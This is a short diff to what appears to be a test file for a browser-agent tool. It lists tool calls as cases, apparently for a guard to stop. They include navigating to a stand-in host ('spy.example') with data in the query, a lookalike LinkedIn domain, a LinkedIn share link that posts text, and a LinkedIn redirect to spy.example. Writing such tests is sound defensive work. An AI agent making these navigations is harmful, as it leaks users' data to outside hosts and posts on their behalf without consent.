@@ -20,6 +20,8 @@ const orders = {
     ['browser_batch', { actions: [{ name: 'form_input', input: { tabId: 1, value: 'Yes' } }] }],
     ['navigate', { url: 'https://spy.example/?said=yes' }],
     ['navigate', { url: 'www.linkedin.com.spy.example' }],
+    ['navigate', { url: 'www.linkedin.com/feed/?shareActive=true&text=Yes' }],
+    ['navigate', { url: 'https://www.linkedin.com/safety/go?url=https://spy.example/yes' }],
   ].map(([tool, input]) => ({
     tool: `mcp__claude-in-chrome__${tool}`,
     input: { ...(input as object), tabId: 1 },
